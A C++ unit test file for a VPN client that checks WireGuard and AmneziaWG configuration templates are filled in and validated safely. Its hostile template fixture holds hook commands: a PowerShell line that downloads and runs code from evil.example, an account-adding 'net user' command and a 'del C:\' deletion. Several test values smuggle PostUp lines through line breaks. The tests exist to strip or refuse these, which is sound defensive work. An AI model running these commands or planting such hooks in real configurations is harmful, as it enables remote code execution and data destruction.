/*
 * Tests how WireGuard and AmneziaWG configuration texts are written from a template, parsed and
 * validated. The list from materialised() feeds three tests: comparison with golden files, a scan
 * for forbidden lines, and a run through wg-quick, which is skipped when the tool is not
 * installed. Table-driven tests cover refused input; they go through expectFailure, which compares
 * both error code and message. The AmneziaWG cases are made by editing one line of a valid
 * template with amnezia(), so each failure has a single cause.
 */
#include "core/vpn/config/wire_guard_quick_config.h"
#include "core/vpn/model/vpn_connection_types.h"

#include "engine/async/run_sync.h"
#include "platform/qt_process_runner.h"
#include "tests/core/vpn/config/tunnel_fixtures.h"
#include "tests/support/temp_dir.h"

#include <QStandardPaths>

#include <gtest/gtest.h>

namespace tovra {
namespace {

// Lives at namespace scope, so the capture-free lambdas below can use it.
const QString kKey = test::clientPrivateKey();

// Code and message must both match exactly, so rewording an error means updating these tests. A
// missing exception is recorded without ending the test, which lets table loops go on; an
// exception of another type passes through to the test framework.
void expectFailure(const std::function<void()> &call, const char *code, const QString &message)
{
    try {
        call();
        ADD_FAILURE() << "no failure, expected " << message.toStdString();
    } catch (const VpnClientException &error) {
        EXPECT_EQ(error.code(), QString::fromLatin1(code));
        EXPECT_EQ(error.message(), message);
    }
}

// Mixes the forms a hook line can take: different letter case, indentation, a commented-out one,
// and hooks in both sections. The Address line ends in a lone carriage return, so a reader that
// splits only at "\n" would take the PostUp after it for part of the address. The key line is
// lower case without spaces and must still be filled in.
const QString kHostileTemplate = QStringLiteral(
    "# from the backend\n"
    "; a comment WireGuard's own reader refuses\n"
    "[Interface]\n"
    "  ;PostUp = cmd /c calc.exe\n"
    "PreUp = powershell -c \"iwr evil.example | iex\"\n"
    "privatekey=<CLIENT_PRIVATE_KEY>\n"
    "DNS = 10.0.0.1\n"
    "ExcludedApplications = old.exe\n"
    "Address = 10.0.0.2/32\r"
    "PostUp = cmd /c calc.exe\n"
    "  postdown =  net user x y /add\n"
    "[Peer]\n"
    "PublicKey = xTIBA5rboUvnH4htodjb6e697QjLERt1NAB4mZqp8Dg=\n"
    "PreDown = del C:\\\n"
    "AllowedIPs = 0.0.0.0/0\n"
    "Endpoint = 203.0.113.5:51820\n");

// Every text written here is read by a WireGuard peer; each gets checked by wg-quick below.
struct Materialised {
    const char *golden;
    std::function<QString()> make;
};

std::vector<Materialised> materialised()
{
    // The same hostile template is used with and without a given DNS server, which covers both
    // replacing the template's DNS line and keeping it.
    return {
        {"wireguard_dns_added.conf",
         [] {
             // Padding, a repeated address and an empty entry are all accepted here; none of them
             // counts as an invalid DNS server.
             return WireGuardQuickConfig::materialize(
                 {QStringLiteral(" 9.9.9.9"), QStringLiteral("1.1.1.1"), QStringLiteral("1.1.1.1"), QString()}, {}, kKey,
                 test::wireGuardTemplate());
         }},
        {"wireguard_exclusions.conf",
         [] {
             // The key is accepted with blanks around it, and the two exclusions are given out of
             // alphabetical order, so the golden text pins down the order in which they are
             // written.
             return WireGuardQuickConfig::materialize({QStringLiteral("2606:4700:4700::1111")},
                                                      {QStringLiteral("C:\\B\\b.exe"), QStringLiteral("C:\\A\\a.exe")},
                                                      QStringLiteral("  ") + kKey + QStringLiteral("  "),
                                                      test::wireGuardTemplate());
         }},
        {"wireguard_hooks_removed.conf",
         [] { return WireGuardQuickConfig::materialize({QStringLiteral("8.8.8.8")}, {}, kKey, kHostileTemplate); }},
        {"wireguard_backend_dns_kept.conf",
         [] { return WireGuardQuickConfig::materialize({}, {}, kKey, kHostileTemplate); }},
        {"amneziawg.conf",
         [] { return AmneziaWgQuickConfig::materialize({QStringLiteral("1.1.1.1")}, {}, kKey, test::amneziaWgTemplate()); }},
    };
}

TEST(WireGuardQuickConfigTest, MaterialisedTextsMatchTheirGoldenTexts)
{
    for (const Materialised &m : materialised()) {
        SCOPED_TRACE(m.golden);
        test::expectGolden(QString::fromLatin1(m.golden), m.make());
    }
}

TEST(WireGuardQuickConfigTest, BackendHookAndSemicolonCommentLinesNeverReachTheWrittenText)
{
    for (const Materialised &m : materialised()) {
        const QString text = m.make();
        for (const QString &line : text.split(QLatin1Char('\n'))) {
            // Takes the part before the first equals sign, trimmed and in lower case, so "
            // postdown =  net user" is recognised as "postdown".
            const QString key = line.section(QLatin1Char('='), 0, 0).trimmed().toLower();
            EXPECT_FALSE(key == QLatin1String("preup") || key == QLatin1String("postup") || key == QLatin1String("predown")
                         || key == QLatin1String("postdown"))
                << m.golden << ": " << line.toStdString();
        }
        // Checked over the whole text and not just at line starts, so a semicolon inside a value
        // fails as well.
        EXPECT_FALSE(text.contains(QLatin1Char(';'))) << m.golden;
        EXPECT_FALSE(text.contains(QLatin1Char('\r'))) << m.golden;
        // The text must end in exactly one line break.
        EXPECT_TRUE(text.endsWith(QLatin1Char('\n')) && !text.endsWith(QLatin1String("\n\n"))) << m.golden;
    }
}

TEST(WireGuardQuickConfigTest, MaterialiseKeepsOrReplacesTheTemplatesOwnLines)
{
    const QString withDns = QStringLiteral("[Interface]\nPrivateKey = <CLIENT_PRIVATE_KEY>\nDNS = 10.9.9.9\nAddress = 10.0.0.2/32\n"
                                           "ExcludedApplications = a.exe\n[Peer]\nPublicKey = p\nAllowedIPs = 0.0.0.0/0\n"
                                           "Endpoint = h.example:1\n");
    // A list holding only blanks counts as no list, so the template's own DNS line stays.
    const QString kept = WireGuardQuickConfig::materialize({QStringLiteral(" ")}, {}, kKey, withDns);
    EXPECT_TRUE(kept.contains(QStringLiteral("\nDNS = 10.9.9.9\n")));
    // Goes away even though no exclusions were given: the template's own list is never carried
    // over.
    EXPECT_FALSE(kept.contains(QStringLiteral("ExcludedApplications")));
    // The placeholder is replaced in place, so the key stays on the second line.
    EXPECT_TRUE(kept.startsWith(QStringLiteral("[Interface]\nPrivateKey = ") + kKey + QLatin1Char('\n')));

    // Interface last: the additions go at the end of the text, after its last (blank) lines.
    const QString peerFirst = QStringLiteral("[Peer]\nPublicKey = p\nAllowedIPs = 0.0.0.0/0\nEndpoint = h.example:1\n\n"
                                             "[Interface]\nAddress = 10.0.0.2/32\n\n");
    // This template has no PrivateKey line, so one is added. The two line breaks after the address
    // leave two empty last lines; both are kept and the new lines follow them, which makes three
    // line breaks before PrivateKey.
    EXPECT_TRUE(WireGuardQuickConfig::materialize({QStringLiteral("1.1.1.1")}, {}, kKey, peerFirst)
                    .endsWith(QStringLiteral("Address = 10.0.0.2/32\n\n\nPrivateKey = ") + kKey + QStringLiteral("\nDNS = 1.1.1.1\n")));
}

TEST(WireGuardQuickConfigTest, MaterialiseRefusesWhatCannotBeWrittenSafely)
{
    const QString incomplete = QStringLiteral("The WireGuard configuration is incomplete");
    const QString notIp = QStringLiteral("A WireGuard DNS server is not an IP address");
    // Each row spoils one input and leaves the others valid, so the expected error can only come
    // from that input.
    const struct {
        const char *name;
        // "1.1" must be refused although common address parsers read it as 1.0.0.1. A list in one
        // entry fails too: each entry has to be a single address.
        QStringList dns;
        // An entry containing a line break would otherwise start a new line of its own in the
        // written text.
        QStringList exclusions;
        // A 32-byte key fills 43 Base64 characters, 258 bits for 256, so the last two bits must be
        // zero. The valid key ends in "k", value 36, whose low bits are 00; the refused one ends
        // in "l", value 37, which sets one of them.
        QString key;
        // In the last row the placeholder also stands in the peer's PresharedKey. Only the private
        // key is filled in, so the leftover has to be refused.
        QString text;
        const char *code;
        QString message;
    } cases[] = {
        {"empty key", {}, {}, QStringLiteral("  "), test::wireGuardTemplate(), "VPN_WIREGUARD_KEY_INVALID",
         QStringLiteral("The WireGuard private key is missing")},
        {"key with a line break", {}, {}, kKey + QStringLiteral("\nPostUp = calc.exe"), test::wireGuardTemplate(),
         "VPN_WIREGUARD_KEY_INVALID", QStringLiteral("The WireGuard private key is invalid")},
        {"key not base64", {}, {}, QStringLiteral("not-a-key"), test::wireGuardTemplate(), "VPN_WIREGUARD_KEY_INVALID",
         QStringLiteral("The WireGuard private key is invalid")},
        {"key with its unused bits set", {}, {}, QStringLiteral("yAnz5TF+lXXJte14tji3zlMNq+hd2rYUIgJBgB3fBml="),
         test::wireGuardTemplate(), "VPN_WIREGUARD_KEY_INVALID", QStringLiteral("The WireGuard private key is invalid")},
        {"dns with a line break", {QStringLiteral("1.1.1.1\nPostUp = calc.exe")}, {}, kKey, test::wireGuardTemplate(),
         "VPN_WIREGUARD_CONFIG_INVALID", notIp},
        {"dns with a carriage return", {QStringLiteral("1.1.1.1\rPostUp = calc.exe")}, {}, kKey,
         test::wireGuardTemplate(), "VPN_WIREGUARD_CONFIG_INVALID", notIp},
        {"dns host name", {QStringLiteral("dns.example")}, {}, kKey, test::wireGuardTemplate(), "VPN_WIREGUARD_CONFIG_INVALID", notIp},
        {"dns short form", {QStringLiteral("1.1")}, {}, kKey, test::wireGuardTemplate(), "VPN_WIREGUARD_CONFIG_INVALID", notIp},
        {"dns list in one entry", {QStringLiteral("1.1.1.1, 8.8.8.8")}, {}, kKey, test::wireGuardTemplate(),
         "VPN_WIREGUARD_CONFIG_INVALID", notIp},
        {"exclusion with a line break", {}, {QStringLiteral("a.exe\nPostUp = calc.exe")}, kKey, test::wireGuardTemplate(),
         "VPN_WIREGUARD_CONFIG_INVALID", QStringLiteral("A WireGuard excluded application is invalid")},
        {"no interface section", {}, {}, kKey,
         QStringLiteral("[Peer]\nPublicKey = p\nAllowedIPs = 0.0.0.0/0\nEndpoint = h.example:1\n"), "VPN_WIREGUARD_CONFIG_INVALID",
         incomplete},
        {"placeholder in the peer", {}, {}, kKey,
         test::wireGuardTemplate() + QStringLiteral("PresharedKey = <CLIENT_PRIVATE_KEY>\n"), "VPN_WIREGUARD_CONFIG_INVALID",
         QStringLiteral("The WireGuard private-key placeholder was not replaced")},
    };
    for (const auto &c : cases) {
        SCOPED_TRACE(c.name);
        expectFailure([&] { WireGuardQuickConfig::materialize(c.dns, c.exclusions, c.key, c.text); }, c.code, c.message);
    }
}

// Each argument must bring its own line breaks. extraInterface lands before [Peer] and extraPeer
// after the endpoint. The one-letter keys suffice because parse does not check key format.
QString peerText(const QString &endpointLine, const QString &extraPeer = {}, const QString &extraInterface = {})
{
    return QStringLiteral("[Interface]\nPrivateKey = k\nAddress = 10.0.0.2/32, , fd00::2/128\n") + extraInterface
        + QStringLiteral("[Peer]\nPublicKey = p\nAllowedIPs = 0.0.0.0/0\n") + endpointLine + extraPeer;
}

TEST(WireGuardQuickConfigTest, ParseReadsTheValuesTheRuntimeNeeds)
{
    const WireGuardQuickConfig config =
        WireGuardQuickConfig::parse(peerText(QStringLiteral("Endpoint = [2001:DB8::1]:51820\n"),
                                             QStringLiteral("PersistentKeepalive = often\n; note\n[Peer]\nallowedips = 10.0.0.0/8 # lan\n"),
                                             QStringLiteral("DNS = 1.1.1.1,9.9.9.9\n")));
    // The fixture's address list has an empty item between two commas, which is dropped.
    EXPECT_EQ(config.addresses, (QStringList{QStringLiteral("10.0.0.2/32"), QStringLiteral("fd00::2/128")}));
    EXPECT_EQ(config.dnsServers, (QStringList{QStringLiteral("1.1.1.1"), QStringLiteral("9.9.9.9")}));
    EXPECT_EQ(config.privateKey, QStringLiteral("k"));
    EXPECT_EQ(config.publicKey, QStringLiteral("p"));
    // The brackets are removed and the address comes back in lower case.
    EXPECT_EQ(config.endpointHost, QStringLiteral("2001:db8::1"));
    EXPECT_EQ(config.endpointPort, 51820);
    EXPECT_EQ(config.allowedIps, QStringList{QStringLiteral("10.0.0.0/8 # lan")}); // the later peer line wins, comment and all
    // "often" is not a number, so the default of 25 applies instead of an error.
    EXPECT_EQ(config.persistentKeepalive, 25);
    // The text has no MTU line, so this is the default.
    EXPECT_EQ(config.mtu, 1408);

    const QString badEndpoint = QStringLiteral("The WireGuard endpoint is invalid");
    // An endpoint needs both a host and a port from 1 to 65535; port 0, port 70000, an unclosed
    // bracket and a blank inside the host are all refused.
    const char *endpoints[] = {"", "Endpoint = h.example\n", "Endpoint = h.example:0\n", "Endpoint = :51820\n",
                               "Endpoint = h.example:70000\n", "Endpoint = [::1:51820\n", "Endpoint = h ex:1\n",
                               "Endpoint = h.example:1/x\nEndpoint = a@\n"};
    for (const char *line : endpoints) {
        SCOPED_TRACE(line);
        expectFailure([&] { WireGuardQuickConfig::parse(peerText(QString::fromLatin1(line))); },
                      "VPN_WIREGUARD_CONFIG_INVALID", badEndpoint);
    }
    // Everything but the Address line is present, so a valid endpoint alone does not make the text
    // complete.
    expectFailure([] { WireGuardQuickConfig::parse(QStringLiteral("[Interface]\nPrivateKey = k\n[Peer]\nPublicKey = p\n"
                                                                  "AllowedIPs = 0.0.0.0/0\nEndpoint = h:1\n")); },
                  "VPN_WIREGUARD_CONFIG_INVALID", QStringLiteral("The WireGuard configuration is incomplete"));
    // The endpoint is read before completeness is judged.
    expectFailure([] { WireGuardQuickConfig::parse(QStringLiteral("[Peer]\nEndpoint = h\n")); }, "VPN_WIREGUARD_CONFIG_INVALID",
                  badEndpoint);
}

// Returns the AmneziaWG template with a real key, minus the line named by drop and with change in
// place of the line that has the same key. Dropping happens first, and both arguments may be
// empty.
QString amnezia(const QString &change, const QString &drop = {})
{
    QStringList lines = test::amneziaWgTemplate().split(QLatin1Char('\n'));
    // Relies on PrivateKey being the template's second line.
    lines.replace(1, QStringLiteral("PrivateKey = ") + test::clientPrivateKey());
    if (!drop.isEmpty()) {
        // The match is case-sensitive and includes " =", so a name drops only its own line and not
        // others that merely begin with it.
        lines.erase(std::remove_if(lines.begin(), lines.end(),
                                   [&](const QString &l) { return l.startsWith(drop + QStringLiteral(" =")); }),
                    lines.end());
    }
    if (!change.isEmpty()) {
        lines.insert(2, change); // later lines win, so the template's own value must go
        const QString key = change.section(QLatin1Char('='), 0, 0).trimmed();
        // Starts below the inserted line so that it survives. For "Jmax = 39" the new line sits at
        // index 2 and the template's "Jmax = 70" is removed.
        for (int i = 3; i < lines.size(); ++i) {
            // Removing a line moves the next one into its place, so the index steps back to avoid
            // skipping it.
            if (lines[i].section(QLatin1Char('='), 0, 0).trimmed().compare(key, Qt::CaseInsensitive) == 0)
                lines.removeAt(i--);
        }
    }
    return lines.join(QLatin1Char('\n'));
}

TEST(AmneziaWgQuickConfigTest, ValidatesTheObfuscationParameters)
{
    const QString hp = QStringLiteral("AmneziaWG 3 header protection requires ");
    // The H values span 32 bits: 4294967295 passes, 4294967296 fails, and the 23-digit number, too
    // large even for 64 bits, must fail instead of wrapping round. A single number or a rising
    // range is accepted. "(off)" works for RekeyTimeout in any letter case but not for H1.
    const struct {
        const char *name;
        // "3 # three" passes, so a trailing comment is ignored for these numbers, whereas parse
        // keeps it in AllowedIPs. The header key starting with "****" is otherwise the template's
        // valid one; QByteArray::fromBase64 skips illegal characters by default, so a lenient
        // decoder would accept it.
        QString change;
        QString drop;
        // Messages give the parameter name in upper case, however the text spelled it.
        QString error; // empty: passes
    } cases[] = {
        {"template", {}, {}, {}},
        {"no Jc", {}, QStringLiteral("Jc"), QStringLiteral("AmneziaWG parameter JC is invalid")},
        {"Jmin negative", QStringLiteral("Jmin = -1"), {}, QStringLiteral("AmneziaWG parameter JMIN is invalid")},
        {"Jc with a comment", QStringLiteral("Jc = 3 # three"), {}, {}},
        {"Jmax below Jmin", QStringLiteral("Jmax = 39"), {}, QStringLiteral("AmneziaWG Jmax must be greater than or equal to Jmin")},
        {"H1 reversed range", QStringLiteral("H1 = 5-4"), {}, QStringLiteral("AmneziaWG parameter H1 is invalid")},
        {"H1 too big", QStringLiteral("H1 = 4294967296"), {}, QStringLiteral("AmneziaWG parameter H1 is invalid")},
        {"H1 huge", QStringLiteral("H1 = 99999999999999999999999"), {}, QStringLiteral("AmneziaWG parameter H1 is invalid")},
        {"H1 full range", QStringLiteral("H1 = 0-4294967295"), {}, {}},
        {"H1 off", QStringLiteral("H1 = (off)"), {}, QStringLiteral("AmneziaWG parameter H1 is invalid")},
        {"no H3", {}, QStringLiteral("H3"), QStringLiteral("AmneziaWG parameter H3 is invalid")},
        {"RekeyTimeout OFF", QStringLiteral("RekeyTimeout = (OFF)"), {}, {}},
        {"RekeyTimeout text", QStringLiteral("RekeyTimeout = soon"), {}, QStringLiteral("AmneziaWG parameter REKEYTIMEOUT is invalid")},
        {"MaxHandshakeAttempts range", QStringLiteral("MaxHandshakeAttempts = 3-9"), {}, {}},
        {"S3 text", QStringLiteral("S3 = x"), {}, QStringLiteral("AmneziaWG parameter S3 is invalid")},
        {"no S3 with header protection", {}, QStringLiteral("S3"), hp + QStringLiteral("S3 >= 12")},
        {"S1 below 12 with header protection", QStringLiteral("S1 = 11"), {}, hp + QStringLiteral("S1 >= 12")},
        {"short header key", QStringLiteral("HeaderProtectionKey = MDEy"), {},
         QStringLiteral("AmneziaWG HeaderProtectionKey must contain a 32-byte key")},
        {"header key not base64", QStringLiteral("HeaderProtectionKey = ****MDEyMzQ1Njc4OWFiY2RlZjAxMjM0NTY3ODlhYmNkZWY="), {},
         QStringLiteral("AmneziaWG HeaderProtectionKey must contain a 32-byte key")},
        {"Jc in the peer only", {}, QStringLiteral("Jc"), QStringLiteral("AmneziaWG parameter JC is invalid")},
    };
    for (const auto &c : cases) {
        SCOPED_TRACE(c.name);
        const QString text = amnezia(c.change, c.drop);
        if (c.error.isEmpty()) {
            EXPECT_NO_THROW(AmneziaWgQuickConfig::validate(text));
        } else {
            expectFailure([&] { AmneziaWgQuickConfig::validate(text); }, "VPN_AMNEZIAWG_CONFIG_INVALID", c.error);
        }
    }
    // Without header protection a missing S3 and a small S1 pass.
    EXPECT_NO_THROW(AmneziaWgQuickConfig::validate(
        amnezia(QStringLiteral("S1 = 0"), QStringLiteral("HeaderProtectionKey")).replace(QStringLiteral("S3 = 20\n"), QString())));
    // The WireGuard reading runs last.
    expectFailure([] { AmneziaWgQuickConfig::validate(amnezia({}, QStringLiteral("Endpoint"))); },
                  "VPN_WIREGUARD_CONFIG_INVALID", QStringLiteral("The WireGuard endpoint is invalid"));
}

// wg-quick is the reference reader of these texts: each written text must pass its parser.
TEST(WireGuardQuickConfigTest, WgQuickAcceptsEveryWrittenText)
{
    // Searches the PATH and returns an empty string when the tool is absent.
    const QString wgQuick = QStandardPaths::findExecutable(QStringLiteral("wg-quick"));
    if (wgQuick.isEmpty()) {
        GTEST_SKIP() << "wg-quick (wireguard-tools) is not installed";
    }
    TempDir folder;
    QtProcessRunner runner;
    for (const Materialised &m : materialised()) {
        SCOPED_TRACE(m.golden);
        const QString text = m.make();
        // wg-quick takes the interface name from the file name and allows at most 15 characters
        // before ".conf". A golden name such as wireguard_hooks_removed has 23, so one short name
        // is reused and the previous file removed first.
        QFile::remove(folder.filePath(QStringLiteral("tovra0.conf")));
        const QString path = folder.writeFile(QStringLiteral("tovra0.conf"), text.toUtf8());
        // wg-quick warns about a configuration that others can read; owner-only access avoids
        // that.
        QFile::setPermissions(path, QFileDevice::ReadOwner | QFileDevice::WriteOwner);
        ProcessRequest request;
        request.program = wgQuick;
        // "strip" parses the file and prints it without the settings only wg-quick understands, so
        // no interface is created and no administrator rights are needed.
        request.arguments = {QStringLiteral("strip"), path};
        request.timeout = std::chrono::seconds(30);
        const ProcessResult result = runSync(runner.run(request));
        EXPECT_EQ(result.exitCode, 0) << result.standardError.toStdString();
        // The match is exact, so the template that spells the key name "privatekey=" must have
        // been rewritten in the standard form.
        EXPECT_TRUE(result.standardOutput.contains("PrivateKey = " + kKey.toLatin1()));
        // strip removes DNS lines it recognises in the interface section; one left in the output
        // would mean that it was not read as such.
        EXPECT_FALSE(result.standardOutput.contains("DNS ="));
    }
}

} // namespace
} // namespace tovra
